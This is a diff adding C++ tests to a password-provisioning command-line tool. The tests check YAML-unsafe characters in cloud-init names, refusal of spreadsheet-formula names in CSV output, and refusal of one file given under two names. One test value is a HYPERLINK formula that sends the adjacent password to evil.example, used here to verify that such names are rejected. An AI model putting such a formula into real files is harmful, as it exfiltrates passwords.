@@ -168,6 +168,88 @@ TEST_F(Provisioning, EveryFormatCarriesHashesThatVerifyWithThePeoplesPasswords) 
     }
 }
 
+// Names holding what a YAML 1.1 reader takes for a line break (U+2028,
+// U+2029, which take the blanks around them along: three names, one user),
+// refuses (U+FFFE, U+FFFF) or may drop (a byte-order mark). PyYAML, which cloud-init reads
+// user-data with, loads each back exactly, or keswold-cli refuses the name with its line: never a
+// user named otherwise.
+TEST_F(Provisioning, CloudInitNamesLoadBackExactlyOrAreRefused) {
+    const std::vector<std::string> cases[] = {
+        {"a\u2028b", "a \u2028b", "a\u2028 b"},
+        {"a\u2029b", "a \u2029b", "a\u2029 b"},
+        {"ann", "non\uFFFEchar"},
+        {"non\uFFFFchar"},
+        {"bom\uFEFFinside", "\uFEFFbom"},
+    };
+    for (const std::vector<std::string>& names : cases) {
+        std::string file;
+        for (const std::string& name : names)
+            file += name + "\n";
+        SCOPED_TRACE(file);
+        writeWholeFile(path("names.txt"), file);
+        const ProgramRun run =
+            runCli({"--names", path("names.txt"), "--format", "cloud-init", "--hash", "sha256crypt",
+                    "--hash-cost", "1000", "-o", path("user-data"), "--people", "/dev/null"});
+        if (run.status == 2) {
+            EXPECT_NE(run.err.find(path("names.txt") + " line "), std::string::npos) << run.err;
+            continue;
+        }
+        ASSERT_EQ(run.status, 0) << run.err;
+        std::vector<std::string> loaded;
+        for (const Record& user : readBack("cloud-init", path("user-data")))
+            loaded.push_back(user.name);
+        EXPECT_EQ(loaded, names);
+    }
+}
+
+// A name a spreadsheet would take for a formula (it runs when the people's
+// file is opened, and can send the password beside it away) is refused with
+// its line wherever it would go into csv; in json it is only text, and kept
+// as it is.
+TEST_F(Provisioning, FormulaNamesAreRefusedInCsvAndKeptInJson) {
+    const std::string formulas[] = {"=HYPERLINK(\"https://evil.example/?p=\"&B2,\"Click\")", "+12",
+                                    "-dash", "@SUM(A1)"};
+    const struct {
+        const char* what;
+        Args args;
+        bool csv;
+    } outputs[] = {
+        {"csv output", {"--format", "csv"}, true},
+        {"people's csv file", {"--format", "plain", "--people", "PEOPLE"}, true},
+        {"people's json file", {"--format", "plain", "--people", "PEOPLE", "--people-json"}, false},
+        {"json output", {"--format", "json"}, false},
+    };
+    for (const std::string& formula : formulas)
+        for (const auto& output : outputs) {
+            SCOPED_TRACE(formula + " in the " + output.what);
+            writeWholeFile(path("names.txt"), "ann\n" + formula + "\n");
+            Args args{"--names", path("names.txt"), "--hash", "sha256crypt", "--hash-cost", "1000",
+                      "-o",      path("out")};
+            for (const std::string& arg : output.args)
+                args.push_back(arg == "PEOPLE" ? path("people") : arg);
+            const ProgramRun run = runCli(args);
+            if (output.csv) {
+                EXPECT_EQ(run.status, 2);
+                EXPECT_NE(run.err.find(path("names.txt") + " line 2: the name begins with '" +
+                                       formula.front() + "', which a spreadsheet"),
+                          std::string::npos)
+                    << run.err;
+                EXPECT_EQ(leftOver(), std::vector<std::string>{});
+                continue;
+            }
+            ASSERT_EQ(run.status, 0) << run.err;
+            const bool people = std::string(output.what).starts_with("people");
+            const std::vector<Record> records = readBack(people ? "plain" : "json", path("out"));
+            const std::vector<Record> passwords =
+                people ? readBack("people-json", path("people")) : records;
+            ASSERT_EQ(passwords.size(), 2u);
+            EXPECT_EQ(passwords[1].name, formula);
+            EXPECT_TRUE(verifies(passwords[1].password, records[1].hash));
+            fs::remove(path("out"));
+            fs::remove(path("people"));
+        }
+}
+
 TEST_F(Provisioning, SeededRunsRepeatThePasswordsButNeverTheHashes) {
     const ProgramRun plain = runCli({"--seed", "7", "-n", "3"});
     ASSERT_EQ(plain.status, 0) << plain.err;
@@ -207,6 +289,7 @@ TEST_F(Provisioning, UsageErrorsSayWhatToDoAndWriteNothing) {
         {.args = {"--hash", "bcrypt", "-l", "73", "--format", "csv"},
          .message = "bcrypt reads only the first 72 bytes"},
         {.args = {"--people", "P", "--format", "csv"}, .message = "--people goes with --hash"},
+        {.args = {"--people-json", "--format", "csv"}, .message = "--people-json needs --people"},
         {.args = {"--hash", "bcrypt", "--people", "same", "-o", "same"},
          .message = "--people names the output file"},
         {.args = {"--hash", "bcrypt", "--format", "csv", "-j", "0"},
@@ -301,6 +384,54 @@ TEST_F(Provisioning, AccountNamesAreThoseUseraddTakes) {
             runProgram("/usr/sbin/useradd", {"-M", "-N", "-s", "/bin/false", "--", c.name});
         // 3: useradd's status for a name it refuses.
         EXPECT_EQ(added.status, c.refused ? 3 : 0) << c.name << ": " << added.err;
+    }
+}
+
+// Two files of a run that are one under two names, existing or not: refused
+// before anything is written, whatever the spelling, as the one written last
+// would be all that is left. A device written in place may stand for two.
+TEST_F(Provisioning, OneFileUnderTwoNamesIsRefused) {
+    const std::string folder = folder_.path().string();
+    const Args hashing{"--hash", "sha256crypt", "--hash-cost", "1000", "--eol", "lf"};
+    const struct {
+        Args args;
+        std::string message; // empty: written
+    } cases[] = {
+        {{"-o", "user-data", "--people", folder + "/./user-data"},
+         "--people " + folder + "/./user-data is the output too"},
+        {{"--format", "csv", "--people", "x", "--slips", "x"},
+         "--slips " + folder + "/x is the people's file too"},
+        {{"--wordlist", "words.txt", "-o", "out", "--people", "words.txt"},
+         "--people " + folder + "/words.txt is the word list " + folder + "/words.txt"},
+        {{"-o", "out", "--people", "dangling"}, "--people " + folder + "/dangling is the output"},
+        {{"--names", "names.txt", "-o", "out", "--people", "p.csv", "--slips", "to-names"},
+         "--slips " + folder + "/to-names is the names file " + folder + "/names.txt"},
+        {{"--format", "csv", "-o", "out", "--people", "/dev/null", "--slips", "/dev/null"}, ""},
+    };
+    ASSERT_TRUE(writeWholeFile(path("words.txt"), "alpha\nbeta\ngamma\n"));
+    names();
+    fs::create_symlink("out", path("dangling"));
+    fs::create_symlink("names.txt", path("to-names"));
+    const std::vector<std::string> before = leftOver();
+    for (const auto& c : cases) {
+        Args args = hashing;
+        for (const std::string& arg : c.args)
+            args.push_back(
+                arg.starts_with('-') || arg.starts_with('/') || arg == "csv" ? arg : path(arg));
+        if (std::find(c.args.begin(), c.args.end(), "--names") == c.args.end())
+            args.insert(args.end(), {"-n", "2"});
+        SCOPED_TRACE(::testing::PrintToString(args));
+        const ProgramRun run = runCli(args);
+        if (c.message.empty()) {
+            EXPECT_EQ(run.status, 0) << run.err;
+            fs::remove(path("out"));
+        } else {
+            EXPECT_EQ(run.status, 2);
+            EXPECT_NE(run.err.find(c.message), std::string::npos) << run.err;
+        }
+        EXPECT_EQ(leftOver(), before);
+        EXPECT_EQ(readWholeFile(path("words.txt")), "alpha\nbeta\ngamma\n");
+        EXPECT_EQ(readWholeFile(path("names.txt")), kNames);
     }
 }
 
